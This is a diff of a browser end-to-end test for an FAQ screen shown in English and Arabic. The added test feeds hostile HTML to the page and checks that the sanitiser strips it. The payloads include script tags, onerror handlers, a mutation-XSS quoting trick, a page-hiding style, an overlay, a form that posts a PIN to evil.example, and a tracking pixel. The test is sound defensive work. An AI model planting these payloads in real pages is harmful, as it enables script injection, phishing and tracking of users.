@@ -43,11 +43,17 @@ describe.each(["en", "ar"] as const)("information screens (%s)", (lang) => {
     expect(call?.inputs).toEqual({ countryCode: "LI", language: lang === "en" ? "US" : "AR" });
   });
 
-  it("shows server markup without its script element or onerror attribute", async () => {
+  it("shows server markup without its script element, handlers, styles or forms", async () => {
     const hostile =
       '<h2>Questions</h2><script>window.__pwned = "script"</script>' +
-      '<img id="pic" alt="" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" onerror="window.__pwned = \'img\'">' +
+      '<img id="pic" alt="" src="/ZEV_VESK/img/ZEV_VESK.AppLogo.48.png" onerror="window.__pwned = \'img\'">' +
+      // The quoting trick: a text-level rename misread it; DOMPurify reads it as the browser does.
+      '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned=\'trick\'>">' +
+      '<style>body { display: none }</style><div id="over" style="position:fixed;inset:0">cover</div>' +
+      '<form action="https://evil.example/"><input id="fake" name="pin"></form><img id="pixel" src="http://track.example/p.gif">' +
       '<p id="tail">Still here</p>';
+    // The page's policy reports each handler and style it blocks as soon as the sanitiser parses the markup.
+    app.allowConsoleError(/(Executing inline event handler|Applying inline style) violates the following Content Security Policy/);
     const page = await openIn(lang);
     await page.route("**/Common/frmFAQ/ActionGet_StaticContent", (route) =>
       route.fulfill({
@@ -60,7 +66,11 @@ describe.each(["en", "ar"] as const)("information screens (%s)", (lang) => {
     expect(await page.locator("#Faq script").count()).toBe(0);
     expect(await page.locator("#Faq img#pic").count()).toBe(1);
     expect(await page.locator("#Faq [onerror]").count()).toBe(0);
+    expect(await page.locator("#Faq style, #Faq [style], #Faq form, #Faq input").count()).toBe(0);
+    expect(await page.locator("#Faq img#pixel").getAttribute("src")).toBeNull();
+    await page.waitForTimeout(300);
     expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined();
+    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe("none");
   });
 
   it("the contact page shows the contact details, the icon rows and the online items", async () => {
